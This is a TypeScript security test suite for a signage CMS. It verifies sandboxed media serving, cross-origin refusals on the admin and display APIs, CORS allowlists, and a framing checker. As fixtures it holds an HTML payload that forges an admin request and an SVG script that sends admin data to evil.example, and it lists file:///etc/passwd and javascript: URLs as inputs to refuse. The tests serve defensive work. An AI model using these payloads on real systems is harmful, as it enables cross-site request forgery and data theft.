import http from 'node:http';
import type { AddressInfo } from 'node:net';
import WebSocket from 'ws';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { optionsFromEnv, resolveConfig } from '../config';
import {
  answerOf,
  FakeDisplay,
  SAMPLE_HEADS,
  startFresh,
  storesUnderTest,
  type Answer,
  type TestInstance,
} from '../test_support';

describe.each(storesUnderTest())('on the %s store', (store) => {
  let cms: TestInstance;

  beforeAll(async () => {
    cms = await startFresh({ store });
  });

  afterAll(async () => {
    await cms.close();
  });

  const HOSTILE_PAGE = `<!doctype html><title>widget</title><script>
fetch('/admin/api/playlists', { method: 'POST', headers: { 'content-type': 'application/json' },
  body: JSON.stringify({ name: 'owned', items: [] }) });
</script>`;
  const HOSTILE_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>
fetch('/admin/api/screens').then((r) => r.text()).then((t) => fetch('https://evil.example/?' + t));
</script><rect width="10" height="10"/></svg>`;

  function get(url: string, headers: Record<string, string> = {}): Promise<Answer> {
    return fetch(url, { headers }).then(answerOf);
  }

  describe('media answers', () => {
    it.each([
      ['widget.html', HOSTILE_PAGE, 'text/html', 'sandbox allow-scripts'],
      ['logo.svg', HOSTILE_SVG, 'image/svg+xml', "sandbox; script-src 'none'"],
      ['picture.png', SAMPLE_HEADS.png, 'image/png', "sandbox; script-src 'none'"],
    ])('%s is a sandboxed document of its own type, for every origin', async (file, body, type, policy) => {
      const m = await cms.admin.uploadMedia(file, typeof body === 'string' ? new TextEncoder().encode(body) : body);
      for (const origin of [undefined, 'http://player.example', 'null']) {
        const a = await get(m.url, origin ? { origin } : {});
        expect(a.status).toBe(200);
        expect(a.headers.get('content-type')).toMatch(new RegExp(`^${type.replace('+', '\\+')}`));
        expect(a.headers.get('content-security-policy')).toBe(policy);
        expect(a.headers.get('x-content-type-options')).toBe('nosniff');
        // Displays download media cross-origin, and frame web media from wherever the player is served.
        expect(a.headers.get('access-control-allow-origin')).toBe('*');
        expect(a.headers.get('x-frame-options')).toBeNull();
      }
      // A range request (how a video is read) carries the same rules.
      const part = await get(m.url, { range: 'bytes=0-3' });
      expect(part.status).toBe(206);
      expect(part.headers.get('content-security-policy')).toBe(policy);
    });

    it.each([
      ['png', 'image/png'],
      ['jpg', 'image/jpeg'],
      ['jpeg', 'image/jpeg'],
      ['gif', 'image/gif'],
      ['webp', 'image/webp'],
      ['avif', 'image/avif'],
      ['svg', 'image/svg+xml'],
      ['mp4', 'video/mp4'],
      ['m4v', 'video/x-m4v'],
      ['mov', 'video/quicktime'],
      ['mkv', 'video/x-matroska'],
      ['webm', 'video/webm'],
      ['ogv', 'video/ogg'],
      ['html', 'text/html'],
      ['htm', 'text/html'],
    ])('a .%s upload is served as %s (nosniff: the type must be right)', async (ext, type) => {
      const m = await cms.admin.uploadMedia(`file.${ext.toUpperCase()}`, SAMPLE_HEADS[ext]);
      expect(m.url).toMatch(new RegExp(`\\.${ext}$`));
      const a = await get(m.url);
      expect(a.status).toBe(200);
      expect(a.headers.get('content-type')?.split(';')[0]).toBe(type);
    });

    it('refuses kinds the player cannot show', async () => {
      for (const name of ['song.mp3', 'clip.avi', 'slides.pdf', 'noextension']) {
        await expect(cms.admin.uploadMedia(name, new Uint8Array([1]))).rejects.toMatchObject({ status: 400 });
      }
    });

    it('keeps the demo web page (with its clock script) a sandboxed page that may run scripts', async () => {
      const demo = (await cms.admin.media()).find((m) => m.file_type === 'html' && m.demo);
      expect(demo).toBeDefined();
      const a = await get(demo!.url);
      expect(a.headers.get('content-security-policy')).toBe('sandbox allow-scripts');
      expect(String(a.body)).toContain('<script>');
    });
  });

  describe('the operator page and its API', () => {
    const paths = ['/admin', '/admin/static/app.js', '/admin/api/screens', '/admin/api/nothing'];

    it.each(paths)('%s refuses to be framed by other origins', async (p) => {
      const a = await get(`${cms.url}${p}`);
      expect(a.headers.get('x-frame-options')).toBe('SAMEORIGIN');
      expect(a.headers.get('content-security-policy')).toBe("frame-ancestors 'self'");
    });

    it('says so on its refusals too (a login page can be clickjacked as well)', async () => {
      const locked = await startFresh({ store, adminPassword: 'secret' });
      try {
        const a = await get(`${locked.url}/admin`);
        expect(a.status).toBe(401);
        expect(a.headers.get('x-frame-options')).toBe('SAMEORIGIN');
      } finally {
        await locked.close();
      }
    });

    it.each([
      ['another site', 'http://evil.example'],
      ['another port of this machine', 'http://127.0.0.1:1'],
      ['a sandboxed media file', 'null'],
    ])('answers nothing to a page of %s, reads included', async (_what, origin) => {
      const before = (await cms.admin.request<unknown[]>('GET', '/playlists')).length;
      const read = await get(`${cms.url}/admin/api/screens`, { origin });
      expect(read.status).toBe(403);
      expect(read.body).toMatchObject({ error: { code: 'cross_origin' } });
      expect(read.headers.get('access-control-allow-origin')).toBeNull();
      const write = await fetch(`${cms.url}/admin/api/playlists`, {
        method: 'POST',
        headers: { origin, 'content-type': 'text/plain' },
        body: JSON.stringify({ name: 'owned', items: [] }),
      }).then(answerOf);
      expect(write.status).toBe(403);
      expect((await cms.admin.request<unknown[]>('GET', '/playlists')).length).toBe(before);
    });

    it('answers its own page, with or without an Origin header', async () => {
      const own = new URL(cms.url).origin;
      expect((await get(`${cms.url}/admin/api/screens`, { origin: own })).status).toBe(200);
      expect((await get(`${cms.url}/admin/api/screens`)).status).toBe(200);
      const made = await fetch(`${cms.url}/admin/api/playlists`, {
        method: 'POST',
        headers: { origin: own, 'content-type': 'application/json' },
        body: JSON.stringify({ name: 'mine', items: [] }),
      });
      expect(made.status).toBe(200);
    });
  });

  describe('display API origins', () => {
    const preflight = (base: string, origin: string) =>
      fetch(`${base}/api/add_screen.php?device_code=x&fcm_token=&app_tkn=x`, {
        method: 'OPTIONS',
        headers: { origin, 'access-control-request-method': 'GET', 'access-control-request-headers': 'authorization' },
      }).then(answerOf);

    it('answers no other origin by default: no CORS headers, and the request has no effect', async () => {
      const screens = (await cms.admin.request<unknown[]>('GET', '/screens')).length;
      const pre = await preflight(cms.url, 'http://evil.example');
      expect(pre.status).toBe(403);
      expect(pre.headers.get('access-control-allow-origin')).toBeNull();

      // A request sent without asking first (as a form or a beacon would) is refused before it does anything.
      const d = new FakeDisplay(cms.url);
      const add = await fetch(
        `${cms.url}/api/add_screen.php?device_code=${d.deviceCode}&fcm_token=&app_tkn=${d.token}`,
        {
          headers: { authorization: `Bearer ${d.token}`, origin: 'http://evil.example' },
        },
      ).then(answerOf);
      expect(add.status).toBe(403);
      expect(add.body).toMatchObject({ error: { code: 'cross_origin' } });
      expect(add.headers.get('vary')).toMatch(/origin/i);
      const report = await fetch(`${cms.url}/api/screen_status.php?device_code=${d.deviceCode}&online=0`, {
        headers: { origin: 'null' },
      });
      expect(report.status).toBe(403);
      expect((await cms.admin.request<unknown[]>('GET', '/screens')).length).toBe(screens);
    });

    it('answers the player on its own origin and clients that send no Origin (native players)', async () => {
      const own = new URL(cms.url).origin;
      const d = new FakeDisplay(cms.url);
      expect((await d.addScreen()).status).toBe(200);
      const same = await get(`${cms.url}/api/server_time.php`, { origin: own });
      expect(same.status).toBe(200);
      expect(same.headers.get('access-control-allow-origin')).toBeNull();
      // Called by another loopback name it is another origin, as a browser sees it.
      const byName = await get(`${cms.url.replace('127.0.0.1', 'localhost')}/api/server_time.php`, {
        origin: own.replace('127.0.0.1', 'localhost'),
      });
      expect(byName.status).toBe(200);
    });

    it('answers the origins a deployment names, and only those', async () => {
      const other = await startFresh({ store, playerOrigins: ['https://player.example', 'http://127.0.0.1:9'] });
      try {
        for (const origin of ['https://player.example', 'http://127.0.0.1:9']) {
          const pre = await preflight(other.url, origin);
          expect(pre.status).toBe(204);
          expect(pre.headers.get('access-control-allow-origin')).toBe(origin);
          expect(pre.headers.get('access-control-allow-headers')).toMatch(/authorization/i);
          // A paired display sends its cookie in a header of its own on app-token requests.
          expect(pre.headers.get('access-control-allow-headers')).toMatch(/x-display-cookie/i);
          const time = await get(`${other.url}/api/server_time.php`, { origin });
          expect(time.status).toBe(200);
          expect(time.headers.get('access-control-allow-origin')).toBe(origin);
        }
        for (const origin of ['https://player.example.evil', 'http://player.example', 'http://127.0.0.1:10']) {
          expect((await preflight(other.url, origin)).status).toBe(403);
        }
      } finally {
        await other.close();
      }
    });

    it('answers every origin when a deployment says "*"', async () => {
      const other = await startFresh({ store, playerOrigins: ['*'] });
      try {
        const pre = await preflight(other.url, 'http://anywhere.example');
        expect(pre.status).toBe(204);
        expect(pre.headers.get('access-control-allow-origin')).toBe('*');
      } finally {
        await other.close();
      }
    });

    it('opens the command socket for the own origin only', async () => {
      const d = new FakeDisplay(cms.url);
      await d.addScreen();
      const open = (origin: string) =>
        new Promise<number | 'open'>((resolve) => {
          const ws = new WebSocket(`${cms.url.replace(/^http/, 'ws')}/ws?device_token=${d.deviceCode}`, { origin });
          ws.once('open', () => {
            ws.close();
            resolve('open');
          });
          ws.once('unexpected-response', (req, res) => {
            resolve(res.statusCode ?? 0);
          });
          ws.once('error', () => resolve(0));
        });
      expect(await open('http://evil.example')).toBe(403);
      expect(await open(new URL(cms.url).origin)).toBe('open');
    });
  });

  describe('the player origins setting', () => {
    it.each([
      ['', []],
      ['https://player.example.com', ['https://player.example.com']],
      ['https://A.example:8443/, http://b.example', ['https://a.example:8443', 'http://b.example']],
      ['*', ['*']],
    ])('reads KESTRAVA_PLAYER_ORIGINS=%j', (value, origins) => {
      const options = optionsFromEnv({ KESTRAVA_PLAYER_ORIGINS: value });
      expect(resolveConfig({ ...options, dataDir: '/tmp/x' }).playerOrigins).toEqual(origins);
    });

    it.each(['player.example.com', 'ftp://player.example.com', 'https://player.example.com/app'])(
      'refuses %j (an origin is a scheme, host and port)',
      (value) => {
        expect(() => resolveConfig({ dataDir: '/tmp/x', playerOrigins: [value] })).toThrow(/origin/);
      },
    );
  });

  // The framing check reads local sites that answer as real ones do.
  describe('the framing check of web pages', () => {
    let site: http.Server;
    let siteUrl: string;
    const hung: http.ServerResponse[] = [];

    beforeAll(async () => {
      site = http.createServer((req, res) => {
        const p = new URL(req.url ?? '/', 'http://x').pathname;
        const send = (headers: Record<string, string>, status = 200) =>
          res.writeHead(status, { 'content-type': 'text/html', ...headers }).end('<!doctype html><p>page</p>');
        switch (p) {
          case '/plain':
            return send({});
          case '/deny':
            return send({ 'x-frame-options': 'DENY' });
          case '/sameorigin':
            return send({ 'x-frame-options': 'sameorigin' });
          case '/none':
            return send({ 'content-security-policy': "default-src 'self'; frame-ancestors 'none'" });
          case '/self':
            return send({ 'content-security-policy': "frame-ancestors 'self'" });
          case '/allows-cms':
            // The rule replaces X-Frame-Options where both are sent.
            return send({
              'content-security-policy': `frame-ancestors 'self' ${new URL(cms.url).origin}`,
              'x-frame-options': 'DENY',
            });
          case '/redirect':
            return send({ location: '/deny' }, 302);
          case '/missing':
            return send({}, 404);
          case '/huge':
            // Never ends: the check must not wait for the body.
            res.writeHead(200, { 'content-type': 'text/html', 'x-frame-options': 'DENY' });
            res.write('x'.repeat(1 << 20));
            hung.push(res);
            return;
          case '/hang':
            hung.push(res);
            return;
          default:
            return send({}, 404);
        }
      });
      await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
      siteUrl = `http://127.0.0.1:${(site.address() as AddressInfo).port}`;
    });

    afterAll(async () => {
      for (const res of hung) res.destroy();
      site.closeAllConnections();
      await new Promise((resolve) => site.close(resolve));
    });

    const check = (url: string) =>
      cms.admin.request<{ url: string; framable: boolean; warning: string | null }>('POST', '/frame_check', { url });

    it.each([
      ['/plain', true, null],
      ['/deny', false, /X-Frame-Options: DENY/],
      ['/sameorigin', false, /X-Frame-Options: sameorigin/],
      ['/none', false, /frame-ancestors 'none'/],
      ['/self', false, /frame-ancestors 'self'/],
      ['/allows-cms', true, null],
      ['/redirect', false, /X-Frame-Options: DENY/],
      ['/missing', false, /HTTP 404/],
      ['/huge', false, /X-Frame-Options: DENY/],
    ])('%s: framable %s', async (p, framable, warning) => {
      const result = await check(`${siteUrl}${p}`);
      expect(result.framable).toBe(framable);
      if (warning === null) expect(result.warning).toBeNull();
      else expect(result.warning).toMatch(warning);
    });

    it('warns about a site that cannot be reached', async () => {
      const closed = http.createServer();
      await new Promise<void>((resolve) => closed.listen(0, '127.0.0.1', resolve));
      const port = (closed.address() as AddressInfo).port;
      await new Promise((resolve) => closed.close(resolve));
      const result = await check(`http://127.0.0.1:${port}/`);
      expect(result.framable).toBe(false);
      expect(result.warning).toMatch(/could not be reached/);
    });

    it('gives up on a site that does not answer within the time limit', async () => {
      const { checkFraming } = await import('../admin/framing');
      const result = await checkFraming(`${siteUrl}/hang`, [cms.url], 300);
      expect(result.framable).toBe(false);
      expect(result.warning).toMatch(/no answer within/);
    });

    it.each(['javascript:alert(1)', 'file:///etc/passwd', 'not an address'])('refuses to check %j', async (url) => {
      await expect(check(url)).rejects.toMatchObject({ status: 400 });
    });

    it('refuses a check asked by another site', async () => {
      const a = await fetch(`${cms.url}/admin/api/frame_check`, {
        method: 'POST',
        headers: { origin: 'http://evil.example', 'content-type': 'text/plain' },
        body: JSON.stringify({ url: `${siteUrl}/plain` }),
      });
      expect(a.status).toBe(403);
    });
  });
});
